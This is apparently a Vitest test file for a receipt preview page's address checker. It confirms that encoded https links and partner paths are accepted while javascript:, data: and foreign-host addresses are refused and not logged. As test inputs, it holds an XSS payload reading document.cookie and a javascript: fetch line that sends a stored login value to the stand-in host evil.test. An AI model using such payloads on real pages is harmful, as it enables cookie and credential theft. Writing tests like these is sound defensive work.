/*
 * Checks which address the receipt preview hands to the document viewer. The table calls
 * `documentAddress` directly with a fixed partner base, and the last test opens the screen by
 * route to cover the stored value and the log. An unacceptable address gives the empty text.
 */
import { describe, expect, it } from 'vitest'
import { openScreen } from '../../test/harness'
import PreviewPage, { documentAddress } from './preview'

describe('receipt preview: the address it shows', () => {
  // In the twice-encoded row one decoding leaves "https%3A%2F%2F…", which has no readable scheme
  // and so gives the empty text.
  it.each([
    ['an encoded https address, decoded once', encodeURIComponent('https://files.test/r.pdf?k=1&v=2'), 'https://files.test/r.pdf?k=1&v=2'],
    ['an encoded path of the partner site', encodeURIComponent('/vopra/files/receipts/ab12.pdf'), '/vopra/files/receipts/ab12.pdf'],
    ['an address that is not encoded', 'http://files.test/r.pdf', 'http://files.test/r.pdf'],
    ['malformed encoding: taken as given', 'https://files.test/r%zz.pdf', 'https://files.test/r%zz.pdf'],
    ['encoded twice: decoded only once, so not a web address', encodeURIComponent(encodeURIComponent('https://files.test/r.pdf')), ''],
    ['javascript:', 'javascript:alert(document.cookie)', ''],
    ['javascript: encoded', encodeURIComponent('javascript:alert(1)'), ''],
    ['data:', encodeURIComponent('data:application/pdf;base64,JVBERi0='), ''],
    ['another host without a scheme', encodeURIComponent('//evil.test/r.pdf'), ''],
    ['a relative name', 'receipt.pdf', ''],
    ['nothing', '', ''],
  ])('%s', (_case, raw, address) => {
    expect(documentAddress(raw, '/vopra/')).toBe(address)
  })

  it('takes a partner path against the partner platform when its base is a full address', () => {
    expect(documentAddress(encodeURIComponent('/vopra/files/receipts/ab12.pdf'), 'https://partner.test/vopra/')).toBe(
      'https://partner.test/vopra/files/receipts/ab12.pdf',
    )
  })

  it('keeps the route value as received and logs a refused address without the address', async () => {
    const raw = encodeURIComponent('javascript:fetch("//evil.test/"+localStorage.login_success)')
    const h = await openScreen<PreviewPage>(`/pages/order/preview?url=${raw}`)
    // The raw text is kept in `fileUrl`; decoding and checking happen in the `address` getter at
    // each read.
    expect(h.page.data.fileUrl).toBe(raw)
    expect(h.page.data.fileType).toBe('2')
    expect(h.page.address).toBe('')
    expect(h.fake.console.text()).toContain('preview refused an address')
    // Encoding leaves letters and dots alone, so "evil.test" would be visible in the log even if
    // the raw value had been written there.
    expect(h.fake.console.text()).not.toContain('evil.test')
  })
})
